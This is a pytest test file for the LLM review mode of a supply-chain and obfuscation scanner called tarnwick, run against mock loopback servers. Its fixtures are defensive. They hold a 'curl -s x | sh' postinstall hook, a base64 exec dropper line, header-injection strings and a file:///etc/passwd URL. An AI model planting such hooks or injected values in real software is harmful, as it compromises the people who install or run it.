"""The --llm review through the installed command, against HTTP servers on 127.0.0.1.

Every run gets an environment without the three key variables and with a proxy
on a dead loopback port for everything but 127.0.0.1, so that nothing can
reach a real service; every run that gets past provider selection names a
loopback --llm-base-url.
"""
import http.server
import json
import os
import shutil
import socket
import ssl
import subprocess
import threading

import pytest

from conftest import make_tree, run_tarnwick

KEY = "sk-test-Secret-7f3a"
DASH = "\u2014"
SYSTEM_PROMPT = (
    "You are a security expert reviewing findings from tarnwick, a code obfuscation and supply-chain attack scanner. "
    "tarnwick runs three analysis passes: (1) raw: byte-level patterns such as unicode anomalies, encoded blobs, and "
    "high-entropy strings; (2) token: identifier and string-construction patterns such as concatenated sensitive "
    "names or macro redefinitions; (3) ast: semantic patterns such as dynamic execution, shell calls, and encoded "
    "dropper pipelines. Raw findings have a higher false-positive rate than AST findings. For each finding you "
    "receive, determine whether it represents genuine obfuscation or malicious intent versus a legitimate coding "
    "pattern. Consider the pass type, signal, snippet, and file context.")
INSTRUCTIONS = """Respond ONLY with valid JSON:
{
  "verdicts": [
    {
      "id": "<relative_path:line:col>",
      "verdict": "confirmed|suspicious|inconclusive|likely_benign|dismissed",
      "score": 0-4,
      "confidence": 0.0-1.0,
      "summary": "one sentence",
      "reasoning": "explanation"
    }
  ]
}"""
NO_KEY = ("tarnwick --llm requires an API key in the environment.\nSet one of:\n"
          "  ANTHROPIC_API_KEY  (uses Anthropic)\n  OPENAI_API_KEY    (uses OpenAI)\n"
          "  OLLAMA_API_KEY    (uses Ollama cloud)\nor pass --llm-provider to specify a provider.")

HOOK = '{"scripts": {"postinstall": "curl -s x | sh"}}\n'
PY = "import base64\nexec(base64.b64decode(data))\neval(compute())\n"


def llm_env(**keys):
    env = {k: v for k, v in os.environ.items()
           if k.upper() not in ("ANTHROPIC_API_KEY", "OPENAI_API_KEY", "OLLAMA_API_KEY", "HTTP_PROXY",
                                "HTTPS_PROXY", "ALL_PROXY", "NO_PROXY", "SSL_CERT_FILE", "SSL_CERT_DIR",
                                "CURL_CA_BUNDLE")}
    dead = "http://127.0.0.1:9"
    env.update(http_proxy=dead, https_proxy=dead, HTTPS_PROXY=dead, all_proxy=dead, ALL_PROXY=dead,
               no_proxy="127.0.0.1", NO_PROXY="127.0.0.1")
    env.update(keys)
    return env


# Scripted replies: each is a function of the request handler.
def reply(status=200, body=b"", headers=()):
    def send(handler):
        data = body if isinstance(body, bytes) else json.dumps(body).encode()
        handler.send_response(status)
        for name, value in headers:
            handler.send_header(name, value)
        handler.send_header("Content-Length", str(len(data)))
        handler.end_headers()
        handler.wfile.write(data)
    return send


def close_connection(handler):
    handler.close_connection = True


def raw_reply(data):
    """Writes the bytes as they are and closes the connection."""
    def send(handler):
        handler.wfile.write(data)
        handler.wfile.flush()
        handler.close_connection = True
    return send


def anthropic_answer(text):
    return reply(body={"content": [{"type": "text", "text": text}], "role": "assistant"})


def openai_answer(text):
    return reply(body={"choices": [{"index": 0, "message": {"role": "assistant", "content": text}}]})


def verdicts_text(*elements):
    return json.dumps({"verdicts": list(elements)})


class Server:
    """Records method, target, headers (in order) and body; answers from a script."""

    def __init__(self, tls_context=None):
        outer = self
        self.requests = []
        self.script = []

        class Handler(http.server.BaseHTTPRequestHandler):
            protocol_version = "HTTP/1.1"

            def do_POST(self):
                length = int(self.headers.get("Content-Length", 0))
                body = self.rfile.read(length)
                # The request line as sent (the handler folds a leading "//" in self.path).
                outer.requests.append({"method": self.command, "target": self.requestline.split(" ")[1],
                                       "headers": list(self.headers.items()), "body": body})
                action = outer.script.pop(0) if outer.script else reply(500, b"unscripted")
                action(self)

            do_GET = do_PUT = do_POST

            def log_message(self, *args):
                pass

        self.httpd = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        if tls_context:
            self.httpd.socket = tls_context.wrap_socket(self.httpd.socket, server_side=True)
        scheme = "https" if tls_context else "http"
        self.url = f"{scheme}://127.0.0.1:{self.httpd.server_address[1]}"
        self.thread = threading.Thread(target=self.httpd.serve_forever, daemon=True)
        self.thread.start()

    def close(self):
        self.httpd.shutdown()
        self.httpd.server_close()


@pytest.fixture
def server():
    s = Server()
    yield s
    s.close()


@pytest.fixture
def project(tmp_path):
    return make_tree(tmp_path / "proj", {"a.py": PY, "package.json": HOOK})


def scan(root, *args, env=None, **keys):
    return run_tarnwick("scan", root, *args, env=env or llm_env(**keys))


def findings_of(root):
    """The findings of a plain JSON run with their file's language, in scan order."""
    doc = json.loads(scan(root, "--format", "json", "--severity", "info").stdout)
    return [(f, file["language"]) for file in doc["files"] for f in file["findings"]]


def relative(root, path):
    root_parts = [p for p in str(root).split("/") if p not in ("", ".")]
    parts = [p for p in path.split("/") if p not in ("", ".")]
    if parts[:len(root_parts)] == root_parts:
        return "/".join(parts[len(root_parts):])
    return None


def finding_id(root, f):
    rel = relative(root, f["path"])
    return f"{rel or f['path']}:{f['line']}:{f['col']}"


def expected_prompt(root, items):
    """The user prompt of one batch, written from the prompt's description."""
    out = [f"Analyze the following {len(items)} findings from a tarnwick static-analysis security scan.\n",
           " For each finding, determine whether it represents a genuine code obfuscation security concern or a"
           " false positive.\n\n"]
    for f, language in items:
        shown = relative(root, f["path"])
        out.append(f"Finding {finding_id(root, f)}\n"
                   f"  File: {f['path'] if shown is None else shown} ({language}), severity: {f['severity']},"
                   f" pass: {f['pass']}\n"
                   f"  Signal: {f['kind']}\n  Message: {f['message']}\n  Snippet:\n    {f['snippet']}\n\n")
    out.append(INSTRUCTIONS)
    return "".join(out)


def expected_batches(root):
    batches, current, total = [], [], 0
    for f, language in findings_of(root):
        if f["severity"] == "info":
            continue
        e = len(f["path"].encode()) + len(f["message"].encode()) + len(f["snippet"].encode()) + 128
        if current and total + e > 6144:
            batches.append(current)
            current, total = [], 0
        current.append((f, language))
        total += e
    if current:
        batches.append(current)
    return batches


def body_json(value):
    return json.dumps(value, indent=2, sort_keys=True, ensure_ascii=False).encode()


def header_names(request):
    return [name.lower() for name, _ in request["headers"]]


# --- selection -------------------------------------------------------------

@pytest.mark.parametrize("args,keys,message", [
    ([], {}, NO_KEY),
    ([], {"OLLAMA_API_KEY": os.fsdecode(b"\xff")}, NO_KEY),
    (["--llm-provider", "Anthropic"], {"ANTHROPIC_API_KEY": KEY},
     "unknown --llm-provider 'Anthropic'; expected: anthropic, openai, ollama"),
    (["--llm-provider", "openai"], {"ANTHROPIC_API_KEY": KEY},
     "tarnwick --llm: provider 'OpenAI' selected but OPENAI_API_KEY is not set"),
    (["--llm-provider", "ollama", "--llm-base-url", "http://127.0.0.1:9"], {},
     "tarnwick --llm: provider 'Ollama' selected but OLLAMA_API_KEY is not set"),
    ([], {"ANTHROPIC_API_KEY": KEY + "\r\nX-Injected: 1"}, "ANTHROPIC_API_KEY contains a line break"),
    (["--llm-model", "m\nX-Injected: 1"], {"OPENAI_API_KEY": KEY}, "--llm-model contains a line break"),
    (["--llm-base-url", "file:///etc/passwd"], {"OPENAI_API_KEY": KEY},
     "--llm-base-url must begin with http:// or https://"),
    (["--llm-base-url", "gopher://127.0.0.1:9"], {"OPENAI_API_KEY": KEY},
     "--llm-base-url must begin with http:// or https://"),
])
def test_refused_configurations_report_without_verdicts(project, args, keys, message):
    plain = scan(project, "--exit-code", "--format", "json")
    proc = scan(project, "--exit-code", "--format", "json", "--llm", *args, **keys)
    assert proc.stderr.decode() == f"tarnwick: llm skipped {DASH} {message}\n"
    assert proc.stdout == plain.stdout and proc.returncode == plain.returncode == 1
    assert KEY.encode() not in proc.stdout + proc.stderr


def test_selection_from_the_environment(project, server):
    # An empty Anthropic key is set; invalid Unicode is passed over.
    cases = [({"ANTHROPIC_API_KEY": "", "OPENAI_API_KEY": KEY}, "Anthropic (claude-haiku-4-5)", "/v1/messages"),
             ({"ANTHROPIC_API_KEY": os.fsdecode(b"\xff"), "OPENAI_API_KEY": KEY}, "OpenAI (gpt-4o-mini)",
              "/v1/chat/completions"),
             ({"OLLAMA_API_KEY": KEY}, "Ollama (llama3.2)", "/v1/chat/completions")]
    for keys, announced, target in cases:
        server.requests.clear()
        server.script[:] = [anthropic_answer(verdicts_text()) if "Anthropic" in announced
                            else openai_answer(verdicts_text())]
        proc = scan(project, "--llm", "--llm-base-url", server.url, **keys)
        assert proc.stderr.decode() == f"tarnwick: sending findings to {announced} for review\u2026\n"
        assert [r["target"] for r in server.requests] == [target]
    # The empty key goes out as an empty header, not dropped; so does a key of
    # blanks, which the header line cannot tell from an empty one.
    for key in ("", " ", " \t"):
        server.requests.clear()
        server.script[:] = [anthropic_answer(verdicts_text())]
        scan(project, "--llm", "--llm-base-url", server.url, ANTHROPIC_API_KEY=key)
        assert ("x-api-key", "") in server.requests[0]["headers"], repr(key)


# --- request shapes --------------------------------------------------------

def test_anthropic_request(project, server):
    server.script.append(anthropic_answer(verdicts_text()))
    proc = scan(project, "--llm", "--llm-model", "model-\u00e9", "--llm-base-url", server.url,
                ANTHROPIC_API_KEY=KEY)
    assert proc.returncode == 0, proc.stderr
    [request] = server.requests
    assert request["method"] == "POST" and request["target"] == "/v1/messages"
    names = header_names(request)
    ours = [n for n in names if n in ("x-api-key", "anthropic-version", "content-type")]
    assert ours == ["x-api-key", "anthropic-version", "content-type"]
    assert "authorization" not in names and names.count("content-type") == 1 and "expect" not in names
    headers = dict((k.lower(), v) for k, v in request["headers"])
    assert headers["x-api-key"] == KEY
    assert headers["anthropic-version"] == "2023-06-01" and headers["content-type"] == "application/json"
    [batch] = expected_batches(project)
    assert request["body"] == body_json({
        "max_tokens": 8192, "model": "model-\u00e9", "system": SYSTEM_PROMPT,
        "messages": [{"role": "user", "content": expected_prompt(project, batch)}]})
    assert request["body"].startswith(b'{\n  "max_tokens": 8192,\n  "messages": [\n    {\n      "content": ')


@pytest.mark.parametrize("provider", ["openai", "ollama"])
def test_openai_compatible_request(project, server, provider):
    server.script.append(openai_answer(verdicts_text()))
    keys = {"OPENAI_API_KEY": KEY} if provider == "openai" else {"OLLAMA_API_KEY": KEY}
    # A base URL ending in "/" is used as given.
    proc = scan(project, "--llm", "--llm-provider", provider, "--llm-base-url", server.url + "/", **keys)
    assert proc.returncode == 0, proc.stderr
    [request] = server.requests
    assert request["method"] == "POST" and request["target"] == "//v1/chat/completions"
    names = header_names(request)
    assert [n for n in names if n in ("authorization", "content-type")] == ["authorization", "content-type"]
    assert "x-api-key" not in names and names.count("content-type") == 1
    assert dict((k.lower(), v) for k, v in request["headers"])["authorization"] == f"Bearer {KEY}"
    [batch] = expected_batches(project)
    model = "gpt-4o-mini" if provider == "openai" else "llama3.2"
    assert request["body"] == body_json({
        "model": model, "messages": [{"role": "system", "content": SYSTEM_PROMPT},
                                     {"role": "user", "content": expected_prompt(project, batch)}]})


def test_prompts_for_odd_roots_and_names(tmp_path, server):
    # The root is the file itself; and a file name that is not UTF-8.
    root = make_tree(tmp_path / "p", {"a.py": PY, b"b\xff.py": PY})
    for target in (root / "a.py", root):
        server.requests.clear()
        server.script[:] = [anthropic_answer(verdicts_text())]
        proc = scan(target, "--llm", "--llm-base-url", server.url, ANTHROPIC_API_KEY=KEY)
        assert proc.returncode == 0, proc.stderr
        prompt = json.loads(server.requests[0]["body"])["messages"][0]["content"]
        if target == root:
            assert "Finding b\ufffd.py:2:1\n  File: b\ufffd.py (python)" in prompt
        else:
            path = os.fsdecode(target)
            assert f"Finding {path}:2:1\n  File:  (python), severity: critical" in prompt


def test_batches_go_out_in_order_and_a_failed_one_drops_all(tmp_path, server):
    files = {f"pkg{i:02}/package.json": HOOK for i in range(60)}
    root = make_tree(tmp_path / "proj", files)
    batches = expected_batches(root)
    assert len(batches) >= 3
    ids = [[finding_id(root, f) for f, _ in batch] for batch in batches]

    # Every batch answered: one request each, in order, verdicts from all of them.
    server.script[:] = [anthropic_answer(verdicts_text(*[{"id": i, "verdict": "dismissed", "confidence": 0.9}
                                                         for i in batch])) for batch in ids]
    proc = scan(root, "--llm", "--llm-base-url", server.url, "--exit-code", ANTHROPIC_API_KEY=KEY)
    assert len(server.requests) == len(batches)
    for request, batch in zip(server.requests, batches):
        assert json.loads(request["body"])["messages"][0]["content"] == expected_prompt(root, batch)
    assert proc.returncode == 0  # every finding demoted

    # An unreadable reply costs only its batch.
    server.requests.clear()
    server.script[:] = [anthropic_answer("I cannot help with that.")] + [
        anthropic_answer(verdicts_text(*[{"id": i, "verdict": "dismissed", "confidence": 0.9} for i in batch]))
        for batch in ids[1:]]
    proc = scan(root, "--llm", "--llm-base-url", server.url, "--format", "json", "--severity", "info",
                ANTHROPIC_API_KEY=KEY)
    assert proc.stderr.decode().splitlines()[1].startswith("tarnwick: llm response parse error: ")
    doc = json.loads(proc.stdout)
    judged = [f["llm_verdict"] is not None for file in doc["files"] for f in file["findings"]]
    assert judged == [False] * len(ids[0]) + [True] * sum(len(b) for b in ids[1:])

    # The second batch fails: the review stops there and no verdict is kept.
    server.requests.clear()
    server.script[:] = [anthropic_answer(verdicts_text({"id": ids[0][0], "verdict": "dismissed",
                                                         "confidence": 1})), reply(500, b"{}")]
    plain = scan(root, "--format", "json")
    proc = scan(root, "--llm", "--llm-base-url", server.url, "--format", "json", ANTHROPIC_API_KEY=KEY)
    assert len(server.requests) == 2
    assert proc.stdout == plain.stdout
    assert proc.stderr.decode().splitlines()[-1] == (
        f"tarnwick: llm review failed, reporting without verdicts {DASH} Anthropic API request failed: "
        "HTTP status 500")


# --- verdicts in the reports -----------------------------------------------

def test_verdicts_reach_every_report(project, server):
    items = [f for f, _ in findings_of(project)]
    by_kind = {f["kind"] + str(f["line"]): f for f in items}
    exec_ = by_kind["dynamic-execution2"]
    eval_ = by_kind["dynamic-execution3"]
    hook = by_kind["install-hook-shellout1"]
    answer = "Here is my review:\n```json\n" + verdicts_text(
        {"id": finding_id(project, exec_), "verdict": "confirmed", "score": 0, "confidence": 0.85,
         "summary": "runs a decoded payload", "reasoning": "r"},
        {"id": finding_id(project, eval_), "verdict": "dismissed", "confidence": 0.95, "summary": "benign eval"},
        {"id": finding_id(project, hook), "verdict": "likely_benign", "confidence": 0.69, "summary": "maybe"},
        {"id": "elsewhere.py:1:1", "verdict": "dismissed", "confidence": 1.0},
    ) + "\n```"

    def run(*args):
        server.script.append(anthropic_answer(answer))
        return scan(project, "--llm", "--llm-base-url", server.url, *args, ANTHROPIC_API_KEY=KEY)

    human = run("--severity", "info")
    text = human.stdout.decode()
    assert "    llm [4/confirmed  85%] runs a decoded payload\n" in text
    assert "    llm [0/dismissed  95%] benign eval\n" in text
    assert "    llm [1/likely_benign  69%] maybe\n" in text
    assert "4 findings (1 critical, 2 warn, 1 info) in 2 files" in text

    doc = json.loads(run("--format", "json", "--severity", "info").stdout)
    got = {(f["kind"], f["line"]): (f["severity"], f["llm_verdict"]) for file in doc["files"]
           for f in file["findings"]}
    assert got[("dynamic-execution", 3)] == ("info", {"confidence": 0.949999988079071, "reasoning": "",
                                                      "score": 0, "summary": "benign eval",
                                                      "verdict": "dismissed"})
    assert got[("dynamic-execution", 2)][1]["score"] == 4
    assert got[("decoder-import-with-exec", 2)] == ("warn", None)
    assert doc["findings_by_severity"] == {"critical": 1, "info": 1, "warn": 2}

    sarif = json.loads(run("--format", "sarif").stdout)
    results = sarif["runs"][0]["results"]
    assert len(results) == 3  # the demoted finding is below the threshold
    shown = sorted(((r["properties"].get("llm_verdict"), r["properties"].get("llm_score"),
                     r["properties"].get("llm_summary")) for r in results), key=str)
    assert shown == sorted([(None, None, None), ("confirmed", 4, "runs a decoded payload"),
                            ("likelybenign", 1, "maybe")], key=str)

    # --exit-code counts findings after demotion. The two findings at a.py:2:1
    # share one id: only the later (dynamic-execution) can be judged.
    server.script.append(anthropic_answer(verdicts_text(*[
        {"id": finding_id(project, f), "verdict": "dismissed", "confidence": 0.7} for f in items])))
    assert scan(project, "--exit-code", "--severity", "critical").returncode == 1
    proc = scan(project, "--llm", "--llm-base-url", server.url, "--exit-code", "--severity", "critical",
                ANTHROPIC_API_KEY=KEY)
    assert proc.returncode == 0
    assert b"4 findings (0 critical, 1 warn, 3 info) in 2 files" in proc.stdout


def test_empty_verdict_map_still_gives_the_verdict_form(project, server):
    server.script.append(anthropic_answer("Sure. " + verdicts_text() + " Anything else?"))
    proc = scan(project, "--llm", "--llm-base-url", server.url, "--format", "json", ANTHROPIC_API_KEY=KEY)
    assert proc.stderr.decode().count("\n") == 1
    doc = json.loads(proc.stdout)
    assert all(f["llm_verdict"] is None for file in doc["files"] for f in file["findings"])


# --- failed exchanges and the safe forms ------------------------------------

def failure_cases():
    big = b'{"content": [{"text": "' + b"x" * (16 * 1024 * 1024) + b'"}]}'
    return [
        (reply(401, {"error": {"type": "authentication_error"}}), "Anthropic API request failed: HTTP status 401"),
        (reply(429, b"slow down"), "Anthropic API request failed: HTTP status 429"),
        (reply(500, b""), "Anthropic API request failed: HTTP status 500"),
        # An error status fails the request whatever follows it: a body announced
        # beyond the cap, or a header block cut off by a closed connection.
        (raw_reply(b"HTTP/1.1 401 Unauthorized\r\nContent-Length: 20000000\r\n\r\n{}"),
         "Anthropic API request failed: HTTP status 401"),
        (raw_reply(b"HTTP/1.1 401 Unauthorized\r\nContent-Type: text/plain\r\n"),
         "Anthropic API request failed: HTTP status 401"),
        (close_connection, "Anthropic API request failed: "),
        (reply(200, b"<html>not json</html>"), "failed to parse Anthropic response JSON: "),
        (reply(200, b'{"content": [{"text": "\xff"}]}'), "failed to read Anthropic response: "),
        (reply(200, big), "failed to read Anthropic response: "),
    ]


@pytest.mark.parametrize("action,message", failure_cases(),
                         ids=["401", "429", "500", "401-huge", "401-cut", "closed", "not-json", "not-utf8", "too-large"])
def test_failed_exchanges_report_without_verdicts(project, server, action, message):
    server.script.append(action)
    plain = scan(project, "--exit-code", "--format", "sarif")
    proc = scan(project, "--llm", "--llm-base-url", server.url, "--exit-code", "--format", "sarif",
                ANTHROPIC_API_KEY=KEY)
    lines = proc.stderr.decode().splitlines()
    assert len(lines) == 2
    prefix = f"tarnwick: llm review failed, reporting without verdicts {DASH} "
    assert lines[1].startswith(prefix + message), lines[1]
    assert proc.stdout == plain.stdout and proc.returncode == plain.returncode == 1
    assert KEY.encode() not in proc.stdout + proc.stderr


def test_openai_compatible_failure_messages(project, server):
    for action, message in [(reply(401, b"{}"), "OpenAI-compatible API request failed: HTTP status 401"),
                            (reply(200, b"[1,"), "failed to parse API response JSON: "),
                            (reply(200, b'"\xc3"'), "failed to read API response: ")]:
        server.script[:] = [action]
        proc = scan(project, "--llm", "--llm-base-url", server.url, OPENAI_API_KEY=KEY)
        assert proc.stderr.decode().splitlines()[-1].startswith(
            f"tarnwick: llm review failed, reporting without verdicts {DASH} {message}")
    # Replies without an answer string are no failure: the empty answer is unreadable.
    for body in ({"choices": []}, {"object": "x"}, {"choices": [{"message": {"content": 3}}]}):
        server.script[:] = [reply(200, body)]
        proc = scan(project, "--llm", "--llm-base-url", server.url, OPENAI_API_KEY=KEY)
        assert proc.stderr.decode().splitlines()[-1].startswith("tarnwick: llm response parse error: ")


def test_redirects_are_not_followed(project, server):
    other = Server()
    try:
        other.script.append(anthropic_answer(verdicts_text()))
        server.script.append(reply(302, b"", headers=[("Location", other.url + "/v1/messages")]))
        proc = scan(project, "--llm", "--llm-base-url", server.url, ANTHROPIC_API_KEY=KEY)
        assert other.requests == []
        assert proc.stderr.decode().splitlines()[-1].startswith(
            f"tarnwick: llm review failed, reporting without verdicts {DASH} "
            "failed to parse Anthropic response JSON: ")
    finally:
        other.close()


def test_tls_peer_is_verified(project, tmp_path):
    if shutil.which("openssl") is None:
        pytest.skip("no openssl command to make a certificate")
    cert, key = tmp_path / "cert.pem", tmp_path / "key.pem"
    subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-out", cert,
                    "-days", "1", "-subj", "/CN=127.0.0.1", "-addext", "subjectAltName=IP:127.0.0.1"],
                   check=True, capture_output=True)
    context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
    context.load_cert_chain(cert, key)
    tls = Server(context)
    try:
        tls.script.append(anthropic_answer(verdicts_text()))
        proc = scan(project, "--llm", "--llm-base-url", tls.url, ANTHROPIC_API_KEY=KEY)
        assert tls.requests == []
        line = proc.stderr.decode().splitlines()[-1]
        assert line.startswith(f"tarnwick: llm review failed, reporting without verdicts {DASH} "
                               "Anthropic API request failed: "), line
        assert "certificate" in line
    finally:
        tls.close()


def test_key_never_shown(project, server):
    # The server echoes the key back in every shape the program might show.
    echo = KEY + " " + KEY
    judged = anthropic_answer(verdicts_text({"id": "a.py:3:1", "verdict": "suspicious", "summary": echo,
                                             "reasoning": echo}))
    runs = [(reply(200, b'{"oops": "' + echo.encode()), []),
            (anthropic_answer('{"verdicts": "' + echo), []),
            (judged, []), (judged, ["--format", "json"]), (judged, ["--format", "sarif"])]
    for action, args in runs:
        server.script[:] = [action]
        proc = scan(project, "--llm", "--llm-base-url", server.url, "--severity", "info", *args,
                    ANTHROPIC_API_KEY=KEY)
        assert KEY.encode() not in proc.stdout + proc.stderr, proc.stderr
        assert b"[key]" in proc.stdout + proc.stderr


def test_a_short_key_does_not_spoil_the_answer(project, server):
    # A local server takes any key, often a short one. Hiding the key must not
    # change the answer before it is read: ids and numbers hold "1" too.
    server.script.append(openai_answer(verdicts_text(
        {"id": "a.py:3:1", "verdict": "dismissed", "confidence": 1, "summary": "key 1", "reasoning": "1"})))
    proc = scan(project, "--llm", "--llm-provider", "ollama", "--llm-base-url", server.url, "--format", "json",
                "--severity", "info", OLLAMA_API_KEY="1")
    assert proc.stderr.decode().count("\n") == 1, proc.stderr
    [judged] = [f for file in json.loads(proc.stdout)["files"] for f in file["findings"] if f["llm_verdict"]]
    assert (judged["line"], judged["col"], judged["severity"]) == (3, 1, "info")
    assert judged["llm_verdict"]["confidence"] == 1.0
    assert (judged["llm_verdict"]["summary"], judged["llm_verdict"]["reasoning"]) == ("key [key]", "[key]")
